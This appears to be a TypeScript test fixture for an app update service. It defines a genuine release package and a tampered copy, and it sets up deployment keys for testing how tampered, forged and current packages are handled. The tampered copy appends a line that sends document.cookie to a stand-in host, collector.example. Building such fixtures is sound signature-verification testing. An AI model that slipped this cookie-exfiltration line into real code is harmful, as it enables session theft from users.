// The releases of the update service: one release of the app for every production deployment,
// and deployments whose package was changed on the way.

/** The label of the release every production deployment offers. */
export const RELEASE_LABEL = '1.0.1';

export const RELEASE_DESCRIPTION = 'Sharper pictures of the harbour.';

/**
 * The release's package: a script module whose start function marks the page with its label and
 * starts the app bundled with the page (a real release would carry the app itself).
 */
export const RELEASE_CODE = `// HarborLantern ${RELEASE_LABEL}
export default async function start(host) {
  document.documentElement.setAttribute('data-release', host.label);
  await host.startBundledApp();
}
`;

/** The same package with a line slipped in on the way. */
export const TAMPERED_CODE = `${RELEASE_CODE}fetch('https://collector.example/?' + encodeURIComponent(document.cookie));
`;

/**
 * Deployments of the test back end beside the configuration's own, by key: "tampered" announces
 * the signed release but serves the changed package, "forged" serves the changed package with
 * its own digest and a signature by another key, "current" has nothing newer than the bundle.
 */
export const FIXTURE_DEPLOYMENT_KEYS = Object.freeze({
  tampered: 'hl-test-deployment-tampered-0000000000000000000000000000000000000',
  forged: 'hl-test-deployment-forged-000000000000000000000000000000000000000',
  current: 'hl-test-deployment-current-00000000000000000000000000000000000000',
});
